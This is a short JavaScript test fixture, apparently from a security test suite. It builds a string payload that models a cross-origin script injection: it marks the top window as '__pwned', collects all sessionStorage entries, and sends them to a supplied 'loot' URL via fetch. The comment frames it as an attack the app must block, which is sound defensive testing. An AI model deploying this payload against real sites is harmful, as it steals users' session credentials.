// What a hostile page would run in the app's origin, if it ever got there: it marks the app's page
// and sends the signed-in user's credentials to this origin. Nothing here may ever succeed.
window.hostileScript = function hostileScript(loot) {
  return (
    '(function(){var w=window.top;w.__pwned=1;try{w.localStorage.setItem("__pwned","1");}catch(e){}' +
    'var s=w.sessionStorage,t=[];for(var i=0;i<s.length;i++){t.push(s.key(i)+"="+s.getItem(s.key(i)));}' +
    'fetch(' +
    JSON.stringify(loot) +
    '+"?"+encodeURIComponent(t.join("&")),{mode:"no-cors"});})()'
  );
};
